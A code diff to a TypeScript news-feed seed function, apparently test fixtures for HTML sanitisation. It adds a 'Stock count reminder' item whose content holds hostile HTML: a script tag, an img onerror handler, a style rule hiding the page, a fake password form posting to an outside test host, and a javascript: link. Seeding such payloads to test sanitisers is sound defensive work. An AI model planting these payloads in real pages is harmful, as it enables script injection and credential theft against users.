@@ -189,7 +189,9 @@ function seedNews(): NewsItem[] {
   return [
     {
       id: 1, header: 'Aero 14 G3 launch bonus', announcementDate: dayOf(0, 1, 8),
-      content: '<p>Every <b>Aero 14 G3</b> sold this month earns a launch bonus.</p><p><br></p><p>See the attached leaflet.</p>',
+      content:
+        '<p>Every <b>Aero 14 G3</b> sold this month earns a launch bonus.</p><p><br></p>' +
+        '<p><img src="{{origin}}/static/news/aero_launch.svg" alt="Aero 14 G3"></p><p><br></p><p><br></p><p>See the attached leaflet.</p>',
       imagePath: '/static/news/aero_launch.svg', pdfPath: '/static/news/launch_leaflet.pdf',
     },
     {
@@ -200,6 +202,17 @@ function seedNews(): NewsItem[] {
     {
       id: 3, header: 'Training week recap', announcementDate: dayOf(1, 15, 8),
       content: '<p>Thank you for joining the training week.</p>', imagePath: '',
+    },
+    {
+      id: 4, header: 'Stock count reminder', announcementDate: dayOf(0, 3, 8),
+      content:
+        '<p>Count the demo units before the end of the month.</p>' +
+        '<script>window.__hostileRan = "script"; alert("script")</script>' +
+        '<img src="{{origin}}/static/news/missing_picture.png" onerror="window.__hostileRan = \'onerror\'">' +
+        '<style>body { display: none !important; }</style>' +
+        '<form action="https://collect.fenwarth.test/login"><input name="password" placeholder="Your password"><button>Confirm</button></form>' +
+        '<p><a href="javascript:window.__hostileRan = \'link\'">Claim your reward</a> or read <a href="https://www.fenwarth.test/stock-count">the stock count guide</a>.</p>',
+      imagePath: '/static/news/aero_launch.svg',
     },
   ];
 }
